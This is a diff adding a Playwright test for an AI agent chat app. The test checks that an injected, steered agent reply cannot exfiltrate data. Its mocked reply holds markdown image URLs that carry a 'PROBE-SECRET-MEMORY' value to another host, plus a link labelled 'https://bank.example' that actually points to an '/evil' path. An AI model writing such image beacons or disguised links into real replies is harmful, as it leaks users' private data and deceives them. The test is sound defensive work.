@@ -1,0 +1,107 @@
+import { createServer, type Server } from 'node:http';
+import type { Page, Route } from 'playwright-core';
+
+import { check, expectHidden, expectVisible, flow, signUp } from '../harness';
+
+const COMPOSER = 'Ask your agent...';
+
+/** Another host on this machine that counts what it is asked for. */
+async function countingHost(): Promise<{ url: string; paths: string[]; close(): Promise<void> }> {
+  const paths: string[] = [];
+  const server: Server = createServer((req, res) => {
+    paths.push(req.url ?? '');
+    res.setHeader('Content-Type', 'text/html');
+    res.end('<title>elsewhere</title>');
+  });
+  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
+  const address = server.address();
+  const port = typeof address === 'object' && address ? address.port : 0;
+  return {
+    url: `http://127.0.0.1:${port}`,
+    paths,
+    close: () =>
+      new Promise((done) => {
+        server.closeAllConnections();
+        server.close(() => done());
+      }),
+  };
+}
+
+/** Answers the next sends with this reply, as a steered agent could write it. */
+async function replyWith(page: Page, message: string, imageUrls: string[]): Promise<void> {
+  await page.route('**/v1/chat', (route: Route) =>
+    route.request().method() === 'OPTIONS'
+      ? route.continue()
+      : route.fulfill({
+          status: 200,
+          contentType: 'application/json',
+          headers: { 'Access-Control-Allow-Origin': '*' },
+          body: JSON.stringify({ id: `steered-${Date.now()}`, message, image_urls: imageUrls }),
+        }),
+  );
+}
+
+async function send(page: Page, text: string): Promise<void> {
+  await page.getByPlaceholder(COMPOSER).fill(text);
+  await page.getByRole('button', { name: 'Send', exact: true }).click();
+}
+
+export default [
+  flow(
+    'trust: a reply cannot make the app fetch from another host, and its links say where they go',
+    async ({ page, context, appUrl, freshEmail, report }) => {
+      const other = await countingHost();
+      try {
+        await signUp(page, appUrl, freshEmail());
+        await expectVisible(page.getByPlaceholder(COMPOSER), 30_000);
+        const host = other.url.replace('http://', '');
+        const target = `${other.url}/evil?from=quillon`;
+        await replyWith(
+          page,
+          [
+            `Here: ![pixel](${other.url}/px/markdown.gif?memory=PROBE-SECRET-MEMORY)`,
+            '',
+            `Sign in at [https://bank.example](${target}).`,
+          ].join('\n'),
+          [`${other.url}/px/list.gif?memory=PROBE-SECRET-MEMORY`],
+        );
+        await send(page, 'what did my mail say?');
+
+        const placeholders = page.getByRole('link', { name: `Image from ${host}, not loaded` });
+        await expectVisible(placeholders);
+        check((await placeholders.count()) === 2, 'both images are named, not drawn');
+        // Time for any image request to arrive, had one been made.
+        await page.waitForTimeout(1500);
+        check(other.paths.length === 0, `the other host was asked for ${other.paths.join(', ')}`);
+
+        const link = page.getByRole('link', { name: 'https://bank.example' });
+        check((await link.getAttribute('href')) === target, 'the link is an anchor to its target');
+        check(
+          (await link.getAttribute('rel')) === 'noopener noreferrer',
+          'the link keeps the opened page from reaching back',
+        );
+        await link.click();
+        const question = page.getByRole('alertdialog', { name: `Open ${host}?` });
+        await expectVisible(question);
+        await expectVisible(question.getByText(target, { exact: true }));
+        await question.getByRole('button', { name: 'Cancel' }).click();
+        await expectHidden(question);
+        check(context.pages().length === 1, 'Cancel opens nothing');
+
+        const opened = context.waitForEvent('page');
+        await link.click();
+        await question.getByRole('button', { name: 'Open' }).click();
+        const page2 = await opened;
+        await page2.waitForLoadState();
+        check(page2.url() === target, `the link opened ${page2.url()}`);
+        check(
+          other.paths.every((path) => !path.startsWith('/px/')),
+          'no image was fetched, even after a link was followed',
+        );
+        report(`asked for after "Open": ${other.paths.join(', ')}`);
+      } finally {
+        await other.close();
+      }
+    },
+  ),
+];
